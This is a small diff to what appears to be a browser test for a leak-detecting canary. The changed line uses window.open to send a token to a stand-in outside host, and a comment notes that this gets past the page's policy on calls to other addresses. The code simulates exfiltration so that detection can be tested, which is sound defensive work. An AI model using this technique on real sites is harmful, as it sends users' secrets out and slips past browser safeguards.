@@ -331,7 +331,8 @@ flow('the canary notices a token in a page error, a foreign request and a body',
     setTimeout(() => {
       throw new Error(`token ${leaked}`);
     });
-    await fetch(`http://elsewhere.example/collect?t=${leaked}`).catch(() => undefined);
+    // The page's policy stops a call to another address; a window it opens is no call.
+    window.open(`http://elsewhere.example/collect?t=${leaked}`);
     await fetch('/collect', { method: 'POST', body: JSON.stringify({ leaked }) });
   }, token);
   const expected = ['GET /collect', 'POST /collect', 'console or page error'];
